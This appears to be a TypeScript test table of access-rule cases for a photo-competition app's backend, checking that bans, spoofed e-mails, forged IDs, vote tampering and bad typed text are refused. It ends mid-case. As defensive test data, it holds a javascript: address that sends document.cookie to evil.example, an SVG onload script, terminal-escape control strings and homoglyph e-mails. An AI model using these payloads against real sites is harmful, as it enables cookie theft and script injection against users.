// The access rules as a table of cases (actor × operation × outcome) that any store can run through
// a Driver: the cloud's rules in memory and over HTTP (cloud/test), firebase/firestore.rules on the
// Firestore emulator (firebase/test).
import { Increment, Timestamp, type Fields, type UpdateFields, type FieldValue } from '@kalvaro/model/values';
import type { FieldQuery, Write } from '@kalvaro/model/storeSemantics';
import { typedTexts, type TypedText } from './typedTextTable';
import { REPORT_CODES, REPORTS_PER_DAY, REPORTS_PER_DAY_REFUSAL, payoutId, reportId } from '@kalvaro/model/moderation';

export const HOUR = 3_600_000_000;
export const MINUTE = 60_000_000;
export const DAY = 24 * HOUR;

/** One signed-in account (or none, for "anonymous") talking to the store as the app does. */
export interface Session {
  readonly uid: string;
  readonly identifier: string;
  get(collection: string, id: string): Promise<Fields | undefined>;
  query(q: FieldQuery): Promise<readonly Fields[]>;
  /** How many documents of a window's filter come before a place in its order, over all of them. */
  countBefore(q: RankQuery, at: { readonly id: string; readonly value: number }): Promise<number>;
  set(collection: string, id: string, data: Fields): Promise<void>;
  update(collection: string, id: string, data: UpdateFields): Promise<void>;
  batch(writes: readonly Write[]): Promise<void>;
  /** Stores an object and returns its download address. */
  putFile(path: string, bytes: Uint8Array, contentType: string): Promise<string>;
  /** Removes a stored object. */
  deleteFile(path: string): Promise<void>;
  /** Whether an object is stored at path (asked past the rules). */
  hasFile(path: string): Promise<boolean>;
  makeLink(link: string): Promise<void>;
  /** A one-time token for a rewarded ad that ran to its end. */
  rewardToken(): Promise<string>;
  /** Deletes a document, where the store takes such a request at all (capability deletes). */
  delete?(collection: string, id: string): Promise<void>;
}

/** A window's filter and order without its size. */
export interface RankQuery {
  readonly collection: string;
  readonly where: { readonly field: string; readonly equals: FieldValue };
  readonly orderByDesc: string;
}

export type Actor = 'owner' | 'other' | 'banned' | 'newcomer' | 'anonymous';

export interface World {
  /** The store's clock, in microseconds. */
  now(): number;
  /** Writes past the rules (the operator's hand). */
  seed(collection: string, id: string, data: Fields): Promise<void>;
  peek(collection: string, id: string): Promise<Fields | undefined>;
  as(actor: Actor): Session;
  /** The app's own referral link target for an identifier. */
  listing(identifier: string): string;
  /** A new account made through the store's own accounts with this e-mail and the device password (refused there or not). */
  signUp(email: string): Promise<Session>;
  /** Signs in with this e-mail and the device password. */
  signIn(email: string): Promise<Session>;
  /**
   * Another account (a new uid) that holds this e-mail already, however it came to be: made before
   * e-mails were checked, or by an account service that lets a device delete and re-make its account.
   */
  existingAccount(email: string): Promise<Session>;
  stop(): Promise<void>;
}

/**
 * What a store can check beyond the shared rules: reward tokens it issued itself (so that a +1
 * can be tied to a rewarded ad), ranks against all entries, short links, files, the rules' messages,
 * and which e-mails may have accounts, and bounds on how many documents an account holds (a rules
 * file cannot count). serverCredits: the store's own functions add every credit, so it refuses a
 * client's credit that others take. deletes: a client may ask to delete a document (the embedded
 * cloud has no such request at all). serverArchive: the store's own function archives the winners,
 * so it refuses every client write of them. linkDocuments: a client writes a short link as a document
 * links/{code} itself, so the rules check its host and its code (the embedded cloud makes the code
 * itself, and without a listing setting keeps only a link's path, so no host leads away).
 * likeRecords: a like's batch carries its own ledger
 * record, which the rules check (the embedded cloud writes it itself and takes none from a client).
 */
export type Capability =
  | 'rewardTokens'
  | 'rankCheck'
  | 'links'
  | 'linkDocuments'
  | 'files'
  | 'messages'
  | 'accounts'
  | 'countBound'
  | 'serverCredits'
  | 'deletes'
  | 'serverArchive'
  | 'likeRecords';

/**
 * A store says no by throwing an error whose `code` names the refusal: `permission-denied` for the
 * rules, the account service's own codes for accounts. Any other error is a fault, not a refusal.
 */
export const REFUSED = 'permission-denied';

export const codeOf = (e: unknown): string | undefined =>
  typeof e === 'object' && e !== null && typeof (e as { code?: unknown }).code === 'string' ? (e as { code: string }).code : undefined;

export interface Driver {
  readonly name: string;
  readonly capabilities: readonly Capability[];
  /** A fresh store with the four accounts signed in and nothing else. */
  start(): Promise<World>;
}

export interface Case {
  readonly name: string;
  readonly actor: Actor;
  readonly expect: 'allowed' | 'refused';
  /** A part of the refusal message, checked where the store reports the rules' messages. */
  readonly because?: string;
  /** The refusal's code where it is not the rules' (REFUSED). */
  readonly code?: string;
  readonly needs?: readonly Capability[];
  /** A credit the client writes itself: refused where the store credits by its own functions. */
  readonly clientCredit?: boolean;
  /** A client's write of archived winners: refused where the store archives them by its own function. */
  readonly clientArchive?: boolean;
  readonly setup?: (w: World) => Promise<void>;
  readonly run: (s: Session, w: World) => Promise<unknown>;
  /** Checks of the effect, after an allowed operation. */
  readonly after?: (w: World) => Promise<void>;
}

// ---- the fixture every case starts from ----------------------------------------------------------

export const CURRENT = 'c1';
export const ENDED = 'c0';
export const JPEG = new Uint8Array([0xff, 0xd8, 0xff, 0xe0, 0, 16, 0x4a, 0x46, 0x49, 0x46, 0, 1, 1, 0, 0, 1, 0, 1, 0, 0, 0xff, 0xd9]);

export const entryOf = (s: Session, cid = CURRENT) => `${s.identifier}-${cid}`;

export async function uploads(s: Session, cid = CURRENT): Promise<{ thumb: string; original: string }> {
  const thumb = await s.putFile(`thumbnails-${cid}/${s.identifier}-thumbnail4.jpg`, JPEG, 'image/jpeg');
  const original = await s.putFile(`originals-${cid}/${s.identifier}4.jpg`, JPEG, 'image/jpeg');
  return { thumb, original };
}

export function entryFields(s: Session, photos: { thumb: string; original: string }, cid = CURRENT, votes = 0): Fields {
  return {
    participantId: s.identifier,
    participantName: 'Ayesha',
    mobileNo: '',
    imageTitle: 'Sunset',
    competitionId: cid,
    photoThumbnail: photos.thumb,
    originalPhoto: photos.original,
    emailId: '',
    votes,
  };
}

export function userFields(s: Session, referredby = 'none'): Fields {
  return {
    userid: s.uid,
    installedon: Timestamp.fromMicros(Date.now() * 1000),
    countrycode: 'PK',
    referredby,
    access: 'full',
    accessremarks: 'Ok',
  };
}

export function winnerFields(entry: Fields, rank: number, status = 'lastweek'): Fields {
  const { emailId: _e, ...copied } = entry;
  return { ...copied, status, rank };
}

/** Owner and other have entries in the current and the ended competition; other was referred by owner. */
export async function seedFixture(w: World): Promise<void> {
  const now = w.now();
  const [owner, other, banned] = [w.as('owner'), w.as('other'), w.as('banned')];
  await w.seed('competitions', CURRENT, {
    status: 'current',
    competitionId: CURRENT,
    endDate: Timestamp.fromMicros(now + 3 * DAY),
    prize1st: 500,
    prize2nd: 300,
    prize3rd: 100,
  });
  await w.seed('competitions', ENDED, {
    status: 'finished',
    competitionId: ENDED,
    endDate: Timestamp.fromMicros(now - DAY),
    prize1st: 500,
    prize2nd: 300,
    prize3rd: 100,
  });
  await w.seed('competitions', '02', { status: 'referral', competitionId: CURRENT });
  await w.seed('users', owner.uid, userFields(owner));
  await w.seed('users', other.uid, userFields(other, owner.identifier));
  await w.seed('users', banned.uid, { ...userFields(banned), access: 'BANNED', accessremarks: 'spam' });
  for (const s of [owner, other, banned]) await w.seed('voters', s.uid, { voterId: s.uid, nextVote: Timestamp.fromMicros(now - HOUR) });
  for (const [s, cid, votes] of [
    [owner, CURRENT, 3],
    [other, CURRENT, 1],
    [owner, ENDED, 10],
    [other, ENDED, 5],
  ] as const) {
    const photos = { thumb: `https://files.invalid/${s.identifier}-${cid}-t`, original: `https://files.invalid/${s.identifier}-${cid}-o` };
    await w.seed('participants', entryOf(s, cid), entryFields(s, photos, cid, votes));
  }
}

// ---- the app's own writes ----------------------------------------------------------------------

export function likeBatch(s: Session, entryId: string, nextVote: number): Write[] {
  return [
    { kind: 'update', collection: 'participants', id: entryId, data: { votes: new Increment(1) } },
    { kind: 'update', collection: 'voters', id: s.uid, data: { nextVote: Timestamp.fromMicros(nextVote) } },
  ];
}

export function videoCredit(s: Session, entryId: string, token: string, kind: 'viewed' | 'referrer' = 'viewed'): Write[] {
  return [
    { kind: 'update', collection: 'participants', id: entryId, data: { votes: new Increment(1) } },
    { kind: 'set', collection: 'rewardClaims', id: `${token}-${kind}`, data: { uid: s.uid, entryId, kind } },
  ];
}

export function referralCredit(s: Session, referrer: string, entryId = `${referrer}-${CURRENT}`): Write[] {
  return [
    { kind: 'update', collection: 'participants', id: entryId, data: { votes: new Increment(100) } },
    { kind: 'set', collection: 'referralCredits', id: s.uid, data: { referrer, entryId } },
  ];
}

/** Registration as the app does it for a referred device: its user record and the referral credit in one batch. */
export function registration(s: Session, referrer: string, entryId = `${referrer}-${CURRENT}`): Write[] {
  return [{ kind: 'set', collection: 'users', id: s.uid, data: userFields(s, referrer) }, ...referralCredit(s, referrer, entryId)];
}

/** The entries of one competition in leaderboard order, for counts. */
const entriesOf = (cid: string): RankQuery => ({
  collection: 'participants',
  where: { field: 'competitionId', equals: cid },
  orderByDesc: 'votes',
});

const endedEntry = async (w: World, who: 'owner' | 'other') => (await w.peek('participants', entryOf(w.as(who), ENDED)))!;

const like = (s: Session, w: World, entryId: string) => s.batch(likeBatch(s, entryId, w.now() + 5 * HOUR));

/** Moves the end of the current competition, as the operator's tools do. */
const currentEndsIn = (w: World, micros: number) =>
  w.seed('competitions', CURRENT, {
    status: 'current',
    competitionId: CURRENT,
    endDate: Timestamp.fromMicros(w.now() + micros),
    prize1st: 500,
    prize2nd: 300,
    prize3rd: 100,
  });

async function votesOf(w: World, entryId: string): Promise<number> {
  return (await w.peek('participants', entryId))?.votes as number;
}

function expectEqual(actual: unknown, expected: unknown, what: string): void {
  if (actual !== expected) throw new Error(`${what}: expected ${String(expected)}, got ${String(actual)}`);
}

const longText = (n: number) => 'x'.repeat(n);

// ---- one account per device identifier, bans that bind the device, ids that read one way ---------

const MAIL = 'kalvaro.app';
const emailOf = (identifier: string) => `${identifier}@${MAIL}`;
const fullWidth = (t: string) => t.replace(/[0-9a-z]/g, (c) => String.fromCharCode(c.charCodeAt(0) + 0xfee0));
const PAST = () => Timestamp.fromMicros(Date.now() * 1000 - HOUR);

/**
 * Runs every attempt: returns (so that a refused case fails) as soon as one is allowed, else throws
 * the last refusal. An error that is not the refusal is thrown at once, so the case fails on it.
 */
async function everyRefused(attempts: readonly (() => Promise<unknown>)[], code = REFUSED): Promise<void> {
  let last: unknown = new Error('no attempt');
  for (const attempt of attempts) {
    try {
      await attempt();
      return;
    } catch (e) {
      if (codeOf(e) !== code) throw e;
      last = e;
    }
  }
  throw last;
}

/** E-mails other than the one spelling identifier@mail domain: the owner's identifier spelled otherwise, or no device at all. */
const NOT_THE_SPELLING: readonly { what: string; email: (owner: string) => string; spellsOwner: boolean }[] = [
  { what: 'the identifier in capitals', email: (o) => emailOf(o.toUpperCase()), spellsOwner: true },
  { what: 'the domain in capitals', email: (o) => `${o}@${MAIL.toUpperCase()}`, spellsOwner: true },
  { what: 'a Kelvin sign for the k of the domain', email: (o) => `${o}@\u212Aalvaro.app`, spellsOwner: true },
  { what: 'full-width forms of the identifier', email: (o) => emailOf(fullWidth(o)), spellsOwner: true },
  { what: 'a dot after the domain', email: (o) => `${o}@${MAIL}.`, spellsOwner: true },
  { what: 'a short identifier', email: () => emailOf('abc'), spellsOwner: false },
  { what: 'another domain', email: (o) => `${o}@example.com`, spellsOwner: false },
  { what: 'a sub-domain', email: (o) => `${o}@mail.${MAIL}`, spellsOwner: false },
];

const feedbackOf = (identifier: string, subject = 'Crash') => ({ uid: identifier, subject, message: 'x' });
const contactOf = (identifier: string) => ({ participantId: identifier, mobileNo: '03001234567', emailId: '' });

/** What an account writes as a device: its records, a like, and feedback and a contact keyed by an identifier. */
function deviceWrites(s: Session, w: World, keyedBy: string): (() => Promise<unknown>)[] {
  return [
    () => s.set('users', s.uid, userFields(s)),
    () => s.set('voters', s.uid, { voterId: s.uid, nextVote: PAST() }),
    async () => {
      await w.seed('voters', s.uid, { voterId: s.uid, nextVote: PAST() });
      await like(s, w, entryOf(w.as('other')));
    },
    () => s.set('feedback', `${keyedBy}-Cra`, feedbackOf(keyedBy)),
    () => s.set('contacts', `${keyedBy}-${CURRENT}`, contactOf(keyedBy)),
  ];
}

async function expectUntouched(w: World): Promise<void> {
  const owner = w.as('owner');
  expectEqual(await w.peek('feedback', `${owner.identifier}-Cra`), undefined, "the owner's feedback");
  expectEqual(await w.peek('contacts', entryOf(owner)), undefined, "the owner's contact");
  expectEqual((await w.peek('participants', entryOf(owner)))?.participantName, 'Ayesha', "the owner's entry");
}

const identityCases: readonly Case[] = [
  // one account per device identifier
  {
    name: 'the device signs in with its own e-mail',
    actor: 'owner',
    expect: 'allowed',
    needs: ['accounts'],
    run: (s, w) => w.signIn(emailOf(s.identifier)),
  },
  {
    name: 'a second account for the e-mail of a device',
    actor: 'anonymous',
    expect: 'refused',
    because: 'exists',
    code: 'EMAIL_IN_USE',
    needs: ['accounts'],
    run: (_s, w) => w.signUp(emailOf(w.as('owner').identifier)),
  },
  ...NOT_THE_SPELLING.flatMap(({ what, email, spellsOwner }): Case[] => [
    {
      name: `an account with ${what} is made, or signed in as if it were none yet`,
      actor: 'anonymous',
      expect: 'refused',
      because: 'in exactly this spelling',
      code: 'INVALID_EMAIL',
      needs: ['accounts'],
      // Sign-in last: its refusal must name the spelling, not "no account" (which would lead the app to make one).
      run: (_s, w) =>
        everyRefused([() => w.signUp(email(w.as('owner').identifier)), () => w.signIn(email(w.as('owner').identifier))], 'INVALID_EMAIL'),
    },
    {
      name: `an existing account with ${what} registers, likes, or writes feedback and contacts`,
      actor: 'other',
      expect: 'refused',
      because: 'only the account of a device identifier',
      run: async (_s, w) => {
        const s = await w.existingAccount(email(w.as('owner').identifier));
        await everyRefused([...deviceWrites(s, w, s.identifier), ...deviceWrites(s, w, w.as('owner').identifier).slice(3)]);
      },
      after: expectUntouched,
    },
    ...(spellsOwner
      ? [
          {
            name: `an existing account with ${what} replaces the owner's entry or photos`,
            actor: 'other',
            expect: 'refused',
            because: 'only the account of a device identifier',
            needs: ['files'],
            run: async (_s, w) => {
              const owner = w.as('owner');
              const stored = (await w.peek('participants', entryOf(owner)))!;
              const s = await w.existingAccount(email(owner.identifier));
              await everyRefused([
                () => s.putFile(`thumbnails-${CURRENT}/${owner.identifier}-thumbnail4.jpg`, JPEG, 'image/jpeg'),
                () => s.putFile(`originals-${CURRENT}/${owner.identifier}4.jpg`, JPEG, 'image/jpeg'),
                () => s.set('participants', entryOf(owner), { ...stored, votes: 0, participantName: 'Thief' }),
              ]);
            },
            after: expectUntouched,
          } satisfies Case,
        ]
      : []),
  ]),

  // bans bind the device
  {
    name: 'a device banned by its identifier before it wrote its user record registers, likes or sends feedback',
    actor: 'newcomer',
    expect: 'refused',
    because: 'banned',
    setup: (w) => w.seed('bans', w.as('newcomer').identifier, { access: 'banned', accessremarks: 'spam' }),
    run: (s, w) => everyRefused(deviceWrites(s, w, s.identifier)),
    after: async (w) => expectEqual(await w.peek('users', w.as('newcomer').uid), undefined, 'user record'),
  },
  {
    name: "an account that never wrote its user record, banned by the operator's record of it, registers or writes",
    actor: 'newcomer',
    expect: 'refused',
    because: 'banned',
    setup: (w) => {
      const uid = w.as('newcomer').uid;
      return w.seed('users', uid, { userid: uid, access: 'banned', accessremarks: 'spam' });
    },
    run: (s, w) => everyRefused(deviceWrites(s, w, s.identifier)),
  },
  {
    name: 'a new account of a banned device identifier registers or writes',
    actor: 'owner',
    expect: 'refused',
    because: 'banned',
    setup: (w) => w.seed('bans', w.as('owner').identifier, { access: 'banned', accessremarks: 'spam' }),
    run: async (s, w) => {
      const again = await w.existingAccount(emailOf(s.identifier));
      await everyRefused(deviceWrites(again, w, s.identifier));
    },
    after: expectUntouched,
  },
  {
    name: 'a device whose ban was lifted registers',
    actor: 'newcomer',
    expect: 'allowed',
    setup: (w) => w.seed('bans', w.as('newcomer').identifier, { access: 'full', accessremarks: 'Ok' }),
    run: (s) => s.set('users', s.uid, userFields(s)),
  },
  {
    name: 'an account reads or lifts the ban of its device',
    actor: 'owner',
    expect: 'refused',
    setup: (w) => w.seed('bans', w.as('owner').identifier, { access: 'banned', accessremarks: 'spam' }),
    run: (s) =>
      everyRefused([() => s.get('bans', s.identifier), () => s.set('bans', s.identifier, { access: 'full', accessremarks: 'Ok' })]),
    after: async (w) => expectEqual((await w.peek('bans', w.as('owner').identifier))?.access, 'banned', 'ban'),
  },

  // ids that read one way
  {
    name: 'an entry and its contact in one batch, as the entry form sends them',
    actor: 'newcomer',
    expect: 'allowed',
    needs: ['files'],
    run: async (s) =>
      s.batch([
        { kind: 'set', collection: 'participants', id: entryOf(s), data: entryFields(s, await uploads(s)) },
        { kind: 'set', collection: 'contacts', id: entryOf(s), data: contactOf(s.identifier) },
      ]),
    after: async (w) => expectEqual((await w.peek('contacts', entryOf(w.as('newcomer'))))?.mobileNo, '03001234567', 'contact'),
  },
  {
    name: 'a contact for a competition that does not exist, or for the referral pointer',
    actor: 'owner',
    expect: 'refused',
    because: 'existing competition',
    run: (s) =>
      everyRefused([
        () => s.set('contacts', `${s.identifier}-nope`, contactOf(s.identifier)),
        () => s.set('contacts', `${s.identifier}-02`, contactOf(s.identifier)),
      ]),
  },
  {
    name: 'the contact of an entry in an ended competition',
    actor: 'owner',
    expect: 'allowed',
    run: (s) => s.set('contacts', entryOf(s, ENDED), contactOf(s.identifier)),
  },
  {
    name: 'feedback and contacts whose id is not exactly the identifier, "-" and the rest',
    actor: 'owner',
    expect: 'refused',
    because: 'own identifier',
    run: (s) =>
      everyRefused([
        () => s.set('feedback', s.identifier, feedbackOf(s.identifier)),
        () => s.set('feedback', `${s.identifier}0-Cra`, feedbackOf(s.identifier)),
        () => s.set('feedback', `${s.identifier.toUpperCase()}-Cra`, feedbackOf(s.identifier)),
        () => s.set('contacts', `${s.identifier.toUpperCase()}-${CURRENT}`, contactOf(s.identifier)),
        () => s.set('feedback', `x${s.identifier.slice(1)}-Cra`, feedbackOf(s.identifier)),
      ]),
  },
  {
    name: 'an entry whose id names another competition than its competitionId',
    actor: 'newcomer',
    expect: 'refused',
    because: 'participant',
    needs: ['files'],
    run: async (s) => s.set('participants', entryOf(s, ENDED), entryFields(s, await uploads(s))),
  },
  {
    // With "-" in an identifier, owner-x + "-" + c1 would be the owner's id for a competition "x-c1".
    name: "an account whose identifier runs on from the owner's writes the owner's contact, feedback or entry",
    actor: 'other',
    expect: 'refused',
    because: 'only the account of a device identifier',
    setup: (w) =>
      w.seed('competitions', `x-${CURRENT}`, {
        status: 'finished',
        competitionId: `x-${CURRENT}`,
        endDate: Timestamp.fromMicros(w.now() - DAY),
      }),
    run: async (_s, w) => {
      const s = await w.existingAccount(emailOf(`${w.as('owner').identifier}-x`));
      await everyRefused([
        () => s.set('contacts', `${s.identifier}-${CURRENT}`, contactOf(s.identifier)),
        () => s.set('feedback', `${s.identifier}-Cra`, feedbackOf(s.identifier)),
        () => s.set('participants', entryOf(s), entryFields(s, { thumb: 'x', original: 'y' })),
      ]);
    },
    after: async (w) => expectEqual(await w.peek('contacts', `${w.as('owner').identifier}-x-${CURRENT}`), undefined, "the owner's contact"),
  },
  {
    name: 'the contact of an entry in a competition whose id holds "-", made before such ids were refused',
    actor: 'owner',
    expect: 'allowed',
    setup: (w) =>
      w.seed('competitions', `x-${CURRENT}`, {
        status: 'finished',
        competitionId: `x-${CURRENT}`,
        endDate: Timestamp.fromMicros(w.now() - DAY),
      }),
    run: (s) => s.set('contacts', `${s.identifier}-x-${CURRENT}`, contactOf(s.identifier)),
  },
];

// ---- typed texts: each text of the shared table in the document that holds it ----------------------

function typedTextCase(t: TypedText): Case {
  const base = { name: `typed text: ${t.name}`, expect: t.store ? 'allowed' : 'refused', because: t.store ? undefined : 'bytes' } as const;
  switch (t.field) {
    case 'participantName':
    case 'imageTitle':
      return {
        ...base,
        actor: 'newcomer',
        run: async (s) => s.set('participants', entryOf(s), { ...entryFields(s, await uploads(s)), [t.field]: t.text }),
      };
    case 'mobileNo':
    case 'emailId':
      return {
        ...base,
        actor: 'owner',
        run: (s) => s.set('contacts', entryOf(s), { participantId: s.identifier, mobileNo: '', emailId: '', [t.field]: t.text }),
      };
    case 'feedbackSubject':
    case 'feedbackMessage':
      return {
        ...base,
        actor: 'owner',
        run: (s) =>
          s.set('feedback', `${s.identifier}-Typ`, {
            uid: s.identifier,
            subject: 'Typed',
            message: 'x',
            [t.field === 'feedbackSubject' ? 'subject' : 'message']: t.text,
          }),
      };
  }
}

/**
 * Control characters in typed texts: a name that moves the operator's terminal cursor up and erases
 * the row above (ESC [1A ESC [2K), its C1 form (CSI), a NUL, a DEL and a carriage return.
 */
const CONTROL_TEXTS: readonly string[] = ['Ann\u001b[1A\u001b[2K', 'Ann\u009b1A', 'A\u0000nn', 'Ann\u007f', 'Ann\rBob'];

function controlCharacterCases(): Case[] {
  /** Each text written in turn: refused only when every one of them is. */
  const refused = (
    what: string,
    actor: Actor,
    write: (s: Session) => Promise<(text: string) => Promise<unknown>>,
    texts = CONTROL_TEXTS,
  ): Case => ({
    name: `typed text: control characters in ${what}`,
    actor,
    expect: 'refused',
    because: 'control characters',
    run: async (s) => {
      const attempt = await write(s);
      await everyRefused(texts.map((t) => () => attempt(t)));
    },
  });
  // An entry's photos go up once, before the first attempt.
  const entryTexts = (field: string) =>
    refused(`an entry's ${field}`, 'newcomer', async (s) => {
      const photos = await uploads(s);
      return (t) => s.set('participants', entryOf(s), { ...entryFields(s, photos), [field]: t });
    });
  const contact = (field: string, around: (t: string) => string) => async (s: Session) => (t: string) =>
    s.set('contacts', entryOf(s), { ...contactOf(s.identifier), [field]: around(t) });
  const feedback = (s: Session, field: 'subject' | 'message', text: string) =>
    s.set('feedback', `${s.identifier}-Ctl`, { ...feedbackOf(s.identifier), [field]: text });
  return [
    ...['participantName', 'imageTitle', 'mobileNo', 'emailId'].map(entryTexts),
    refused(
      "a contact's mobileNo",
      'owner',
      contact('mobileNo', (t) => `0300${t}`),
    ),
    refused(
      "a contact's emailId",
      'owner',
      contact('emailId', (t) => `a@x.com${t}`),
    ),
    refused('a feedback subject', 'owner', async (s) => (t) => feedback(s, 'subject', t)),
    // Lines are the message's own; every other control character is not.
    refused('a feedback message', 'owner', async (s) => (t) => feedback(s, 'message', `Hello\n${t}`), [...CONTROL_TEXTS, 'tab\there']),
    {
      name: 'typed text: a feedback message of several lines',
      actor: 'owner',
      expect: 'allowed',
      run: (s) => feedback(s, 'message', 'It stops\nwhen I tap Like\n\nThanks'),
    },
    {
      // Format characters: a zero-width joiner in a family emoji, right-to-left marks, a right-to-left override.
      name: 'typed text: a name with joiners and direction marks, and a title with a direction override',
      actor: 'newcomer',
      expect: 'allowed',
      run: async (s) =>
        s.set('participants', entryOf(s), {
          ...entryFields(s, await uploads(s)),
          participantName: '\u200fعلي\u200f 👨\u200d👩\u200d👧',
          imageTitle: '\u202egnp.exe',
        }),
    },
  ];
}

/** Ways to show something else than an own upload under a download address; some only the cloud can tell. */
const FORGED_ADDRESSES: readonly (readonly [string, (own: string) => string, Capability[]?])[] = [
  ['on another host', (a) => a.replace(/^https?:\/\/[^/]+/, 'https://evil.example')],
  ['on another port of the same host', (a) => a.replace(/^(https?:\/\/[^/:]+):\d+/, '$1:9'), ['files']],
  ['behind a user part naming another host', (a) => a.replace(/^(https?:\/\/)/, '$1evil.example@')],
  ['protocol-relative, to another host', (a) => a.replace(/^https?:\/\/[^/]+/, '//evil.example')],
  ['a javascript: address', (a) => `javascript:fetch('//evil.example/?'+document.cookie)//${a}`],
  ['a data: address', () => 'data:image/svg+xml,<svg xmlns="http://www.w3.org/2000/svg" onload="alert(1)"/>'],
  ['a file: address', (a) => a.replace(/^https?:\/\/[^/]+/, 'file://')],
  ['followed by a megabyte of text', (a) => `${a}#${longText(1_000_000)}`],
  ['given another parameter', (a) => `${a}${a.includes('?') ? '&' : '?'}x=1`],
];

// ---- the table -----------------------------------------------------------------------------------

export const cases: readonly Case[] = [
  // users
  {
    name: 'a new account creates its user record as at registration',
    actor: 'newcomer',
    expect: 'allowed',
    run: (s) => s.set('users', s.uid, userFields(s)),
    after: async (w) => expectEqual((await w.peek('users', w.as('newcomer').uid))?.access, 'full', 'access'),
  },
  {
    name: 'a user record under another uid',
    actor: 'newcomer',
    expect: 'refused',
    because: 'owner',
    run: (s, w) => s.set('users', w.as('other').uid, userFields(s)),
  },
  {
    name: 'a user record with other access remarks',
    actor: 'newcomer',
    expect: 'refused',
    because: 'exactly',
    run: (s) => s.set('users', s.uid, { ...userFields(s), accessremarks: 'VIP' }),
  },
  {
    name: 'a user record with an unknown country',
    actor: 'newcomer',
    expect: 'refused',
    because: 'country',
    run: (s) => s.set('users', s.uid, { ...userFields(s), countrycode: 'ZZ' }),
  },
  {
    name: 'a user record set a second time',
    actor: 'owner',
    expect: 'refused',
    because: 'once',
    run: (s) => s.set('users', s.uid, userFields(s)),
  },
  {
    name: 'a banned account lifts its ban by a set',
    actor: 'banned',
    expect: 'refused',
    because: 'banned',
    run: (s) => s.set('users', s.uid, userFields(s)),
  },
  {
    name: 'a banned account lifts its ban by an update',
    actor: 'banned',
    expect: 'refused',
    because: 'banned',
    run: (s) => s.update('users', s.uid, { access: 'full' }),
    after: async (w) => expectEqual((await w.peek('users', w.as('banned').uid))?.access, 'BANNED', 'access'),
  },
  {
    name: 'an account changes its own user record',
    actor: 'owner',
    expect: 'refused',
    because: 'no client changes',
    run: (s) => s.update('users', s.uid, { countrycode: 'IN' }),
  },
  { name: 'the owner reads its user record', actor: 'owner', expect: 'allowed', run: (s) => s.get('users', s.uid) },
  { name: 'a banned account reads its user record', actor: 'banned', expect: 'allowed', run: (s) => s.get('users', s.uid) },
  {
    name: "another account reads the owner's user record",
    actor: 'other',
    expect: 'refused',
    run: (s, w) => s.get('users', w.as('owner').uid),
  },
  {
    name: 'no account reads a user record',
    actor: 'anonymous',
    expect: 'refused',
    run: (_s, w) => w.as('anonymous').get('users', w.as('owner').uid),
  },

  // voters
  {
    name: 'a new account creates its voter record',
    actor: 'newcomer',
    expect: 'allowed',
    run: (s, w) => s.set('voters', s.uid, { voterId: s.uid, nextVote: Timestamp.fromMicros(w.now()) }),
  },
  {
    name: 'a voter record for another uid',
    actor: 'newcomer',
    expect: 'refused',
    run: (s, w) => s.set('voters', w.as('other').uid, { voterId: w.as('other').uid, nextVote: Timestamp.fromMicros(w.now()) }),
  },
  {
    name: 'a voter record set again to reset the wait',
    actor: 'owner',
    expect: 'refused',
    because: 'once',
    run: (s, w) => s.set('voters', s.uid, { voterId: s.uid, nextVote: Timestamp.fromMicros(w.now() - DAY) }),
  },
  {
    name: 'nextVote changed without a like',
    actor: 'owner',
    expect: 'refused',
    because: 'through a like',
    run: (s, w) => s.update('voters', s.uid, { nextVote: Timestamp.fromMicros(w.now() - DAY) }),
  },
  {
    name: 'nextVote moved 5 hours ahead without a like',
    actor: 'owner',
    expect: 'refused',
    because: 'through a like',
    run: (s, w) => s.update('voters', s.uid, { nextVote: Timestamp.fromMicros(w.now() + 5 * HOUR) }),
  },
  {
    name: 'the owner queries its voter record',
    actor: 'owner',
    expect: 'allowed',
    run: (s) => s.query({ collection: 'voters', where: { field: 'voterId', equals: s.uid } }),
  },
  {
    name: "another account queries the owner's voter record",
    actor: 'other',
    expect: 'refused',
    run: (s, w) => s.query({ collection: 'voters', where: { field: 'voterId', equals: w.as('owner').uid } }),
  },
  {
    name: "another account reads the owner's voter record",
    actor: 'other',
    expect: 'refused',
    run: (s, w) => s.get('voters', w.as('owner').uid),
  },

  // competitions
  {
    name: 'a signed-in account reads the current competition',
    actor: 'banned',
    expect: 'allowed',
    run: (s) => s.query({ collection: 'competitions', where: { field: 'status', equals: 'current' } }),
  },
  {
    name: 'no account reads competitions',
    actor: 'anonymous',
    expect: 'refused',
    run: (s) => s.query({ collection: 'competitions', where: { field: 'status', equals: 'current' } }),
  },
  {
    name: 'an account writes a competition',
    actor: 'owner',
    expect: 'refused',
    because: 'operator',
    run: (s) => s.update('competitions', CURRENT, { prize1st: 99999 }),
  },

  // participants: entries
  {
    name: 'an entry as the app makes it: both photos, the entry and its contact',
    actor: 'newcomer',
    expect: 'allowed',
    needs: ['files'],
    run: async (s) => {
      const photos = await uploads(s);
      await s.set('participants', entryOf(s), entryFields(s, photos));
      await s.set('contacts', entryOf(s), { participantId: s.identifier, mobileNo: '03001234567', emailId: 'a@example.com' });
    },
    after: async (w) => expectEqual(await votesOf(w, entryOf(w.as('newcomer'))), 0, 'votes'),
  },
  {
    name: "an entry written under the owner's identifier",
    actor: 'other',
    expect: 'refused',
    because: 'participant',
    run: (s, w) => s.set('participants', entryOf(w.as('owner')), entryFields(w.as('owner'), { thumb: 'x', original: 'y' })),
  },
  {
    name: 'an entry that starts with votes',
    actor: 'newcomer',
    expect: 'refused',
    because: '0 votes',
    needs: ['files'],
    run: async (s) => s.set('participants', entryOf(s), entryFields(s, await uploads(s), CURRENT, 100)),
  },
  {
    name: 'an entry in an ended competition',
    actor: 'newcomer',
    expect: 'refused',
    because: 'current competition',
    run: (s) => s.set('participants', entryOf(s, ENDED), entryFields(s, { thumb: 'x', original: 'y' }, ENDED)),
  },
  {
    name: "an entry showing another account's photos",
    actor: 'newcomer',
    expect: 'refused',
    because: 'own objects',
    // A second running competition, where the other account has photos but no entry yet.
    setup: (w) => w.seed('competitions', 'c2', { status: 'current', competitionId: 'c2', endDate: Timestamp.fromMicros(w.now() + DAY) }),
    run: async (s, w) => s.set('participants', entryOf(s, 'c2'), entryFields(s, await uploads(w.as('other'), 'c2'), 'c2')),
  },
  {
    name: 'an entry sent again with 0 likes, as a retry after a lost answer would send it',
    actor: 'newcomer',
    expect: 'refused',
    because: 'never replaced',
    setup: async (w) => {
      const s = w.as('newcomer');
      await s.set('participants', entryOf(s), entryFields(s, await uploads(s)));
      await w.seed('participants', entryOf(s), { ...(await w.peek('participants', entryOf(s)))!, votes: 121 });
    },
    run: async (s, w) => s.set('participants', entryOf(s), { ...(await w.peek('participants', entryOf(s)))!, votes: 0 }),
